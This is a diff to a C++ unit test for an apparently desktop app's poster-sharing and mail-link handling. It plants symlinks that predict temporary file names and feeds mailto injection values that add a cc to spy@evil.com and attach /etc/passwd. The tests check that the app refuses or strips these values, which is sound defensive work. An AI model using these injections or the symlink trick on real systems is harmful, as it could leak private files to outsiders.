@@ -7,6 +7,7 @@
 
 #include <gtest/gtest.h>
 
+#include <fcntl.h>
 #include <sys/stat.h>
 
 #include <chrono>
@@ -99,6 +100,10 @@ TEST_F(WindowServicesTest, APosterIsSharedWithTheProgramTheUserPicks)
     for (int later = 0; later < 30; ++later)
         fs::create_symlink(home / "victim.txt",
                            home / "run/pellora" / ("pellora-share-" + std::to_string(now.count() + later) + ".png"));
+    // A poster shared two days ago goes when the application starts.
+    const fs::path old = home.write("run/pellora/pellora-share-" + std::to_string(now.count() - 172800) + ".png", "old");
+    const timespec twoDaysAgo[2] = {{now.count() - 172800, 0}, {now.count() - 172800, 0}};
+    ASSERT_EQ(::utimensat(AT_FDCWD, old.c_str(), twoDaysAgo, 0), 0);
 
     writeStartPage(R"(
         call('shareImage', ['data:image/svg+xml,<svg/>']);
@@ -127,21 +132,35 @@ TEST_F(WindowServicesTest, APosterIsSharedWithTheProgramTheUserPicks)
     struct stat info {};
     ASSERT_EQ(stat(poster.c_str(), &info), 0);
     EXPECT_EQ(info.st_mode & 0777, 0600u);
+    for (auto deadline = std::chrono::steady_clock::now() + 10s; fs::exists(old) && std::chrono::steady_clock::now() < deadline;)
+        std::this_thread::sleep_for(50ms);
+    EXPECT_FALSE(fs::exists(old));
 }
 
 TEST_F(WindowServicesTest, MailOpensTheMailProgram)
 {
     auto opened = recordOpenedURLs(home.path());
-    writeStartPage(R"(call('sendMail', ['help@pellora.cn', '反馈', 'Tom & Jerry = 2 cats']); call('sendMail', ['']);)");
+    writeStartPage(R"(
+        call('sendMail', ['help@pellora.cn', '反馈', 'Tom & Jerry = 2 cats']);
+        call('sendMail', ['']);
+        call('sendMail', ['victim@x.com?cc=spy@evil.com&attach=/etc/passwd', 'hi', '']);
+        call('openPayUrl', ['mailto:victim@x.com?cc=spy@evil.com&attach=/etc/passwd&subject=hi']);
+        call('openPayUrl', ['mailto:victim@x.com%3Fattach=%2Fetc%2Fpasswd']);)");
     auto app = launch();
-    auto lines = linesOf(opened, 2);
+    // A recipient that carries more of the link composes nothing: the page hears
+    // of it from "sendMail", the log from a link.
+    EXPECT_EQ(eventsAfterStart(1), (std::vector<Json>{{"mail_failed", "", "", ""}})) << app->output();
+    auto lines = linesOf(opened, 3);
     std::sort(lines.begin(), lines.end());
     EXPECT_EQ(lines, (std::vector<std::string>{
                          "mailto:?to=&subject=&body=",
                          "mailto:help@pellora.cn?to=help@pellora.cn&subject=%E5%8F%8D%E9%A6%88"
                          "&body=Tom%20%26%20Jerry%20%3D%202%20cats",
+                         // A link keeps its recipient and subject; the copy and the attachment are gone.
+                         "mailto:victim@x.com?to=victim@x.com&subject=hi&body=",
                      }))
         << app->output();
+    EXPECT_NE(app->output().find("PelloraMac: 不打开邮件链接：收件人地址无效"), std::string::npos) << app->output();
 }
 
 }  // namespace
